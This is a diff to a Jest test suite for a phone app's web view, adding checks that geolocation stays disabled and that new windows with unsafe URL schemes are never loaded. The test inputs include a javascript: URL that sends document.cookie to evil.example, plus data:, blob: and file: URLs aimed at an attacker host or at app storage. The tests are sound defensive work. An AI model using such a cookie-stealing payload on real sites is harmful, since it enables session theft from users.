@@ -265,6 +265,13 @@ describe(`the app's own loads on ${phone}`, () => {
   });
 });
 
+describe(`device access on ${phone}`, () => {
+  it("the view never answers a page's request for the location", () => {
+    const { view } = renderView();
+    expect(view().props.geolocationEnabled).toBe(false);
+  });
+});
+
 describe(`a web process that ends on ${phone}`, () => {
   it('loads the page shown again, in a view that can show it', async () => {
     const { view, views, events, current } = await onFirstPage();
@@ -310,6 +317,22 @@ describe(`links for other windows and apps on ${phone}`, () => {
     await playAppLoads(view());
     expect(asked).toEqual([`${site}/help.php`]);
     expect(await current()).toBe(`${site}/help.php`);
+  });
+
+  it.each([
+    'javascript:fetch("https://evil.example/?"+document.cookie)',
+    'JavaScript:alert(1)',
+    'data:text/html,<form action=https://evil.example>',
+    'file:///data/data/com.quorvane/files/x.html',
+    'blob:https://evil.example/5d2a',
+    'about:blank',
+  ])('a new window for %s is never loaded, whatever the app answers', async (url) => {
+    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
+    const { view, asked } = await onFirstPage({ answer: () => 'allow' });
+    await openNewWindow(view(), url);
+    expect(lastLoadOf(view())).toBe(home);
+    expect(asked).toEqual([]);
+    log.mockRestore();
   });
 
   it('one the app cancels opens nothing', async () => {
